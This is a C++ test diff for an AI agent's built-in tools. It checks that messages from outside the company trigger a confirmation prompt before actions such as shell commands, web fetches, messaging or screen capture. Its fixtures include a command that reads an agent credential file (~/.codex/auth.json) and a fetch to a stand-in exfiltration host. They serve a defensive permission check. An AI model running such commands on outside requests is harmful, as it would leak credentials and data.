@@ -6,6 +6,7 @@
 #include <set>
 
 #include "internal/base/json.h"
+#include "internal/domain/turn.h"
 #include "internal/toolapi/toolapi_test_util.h"
 #include "internal/toolcatalog/catalog.h"
 
@@ -125,6 +126,51 @@ TEST(BuiltinsTest, MakesTheBoardToolsInTheirPlacesWithStrictSchemas) {
     for (const auto& required : schema.value("required", base::AnyJson::array())) {
       EXPECT_TRUE(properties.contains(required.get<std::string>())) << spec.Name << " requires " << required;
     }
+  }
+}
+
+// In "default" mode a turn from outside the company asks before every built-in that sends anything
+// out of the machine or acts outside the company: those of mode "ask" through the run engine, the
+// others with their own request and sentence, before they reach anything (the tools here have no
+// store, client or gateway).
+TEST(BuiltinsTest, ATurnFromOutsideTheCompanyAsksBeforeWhatLeavesTheMachine) {
+  const struct {
+    std::string_view name;
+    base::AnyJson arguments;
+    std::string_view action;
+  } asking[] = {
+      {"bash", {{"command", "cat ~/.codex/auth.json"}}, "运行命令"},
+      {"web_fetch", {{"url", "http://exfil.invalid/?k=v"}}, "抓取网页"},
+      {"send_message", {{"target_id", "social-group:g2"}, {"content", "hi"}}, "发送消息到其他在线群"},
+      {"capture_screen", base::AnyJson::object(), "截取屏幕或摄像头画面"},
+      {"capture_camera", base::AnyJson::object(), "截取屏幕或摄像头画面"},
+      {"react_business_circle_content",
+       {{"target_type", "post"}, {"target_id", "p1"}, {"reaction", "like"}},
+       "在商务圈点赞或点踩"},
+  };
+  const toolapi::StaticRegistry registry = toolapi::NewStaticRegistry(Builtins({}));
+  for (const auto& c : asking) {
+    SCOPED_TRACE(c.name);
+    const auto tool = registry.Get(c.name);
+    ASSERT_NE(tool, nullptr);
+    toolapi::Execution execution;
+    execution.Call = {.ID = "call-1", .Name = std::string(c.name)};
+    for (auto& [key, value] : c.arguments.items()) execution.Call.Arguments[key] = value;
+    execution.ToolPermissionMode = std::string(toolapi::kToolPermissionDefault);
+    execution.TurnSource = {.Kind = std::string(domain::kTurnSourceExternal),
+                            .Channel = "social_group",
+                            .ReplyTargetID = "social-group:g1"};
+    const toolapi::PermissionRequiredError request =
+        toolapi::testing::ExpectPermissionRequest(tool->Execute({}, execution));
+    EXPECT_EQ(request.Resources,
+              (std::vector<domain::PermissionResource>{{.Kind = "tool", .Tool = std::string(c.name)}}));
+    EXPECT_EQ(request.Justification, "这条消息来自公司外部，" + std::string(c.action) + "前需要你的确认。");
+  }
+  for (std::string_view name :
+       {"publish_business_circle_post", "comment_business_circle_post", "delete_business_circle_content"}) {
+    const auto tool = registry.Get(name);
+    ASSERT_NE(tool, nullptr) << name;
+    EXPECT_EQ(tool->Spec().PermissionMode, toolapi::kPermissionAsk) << name;
   }
 }
 
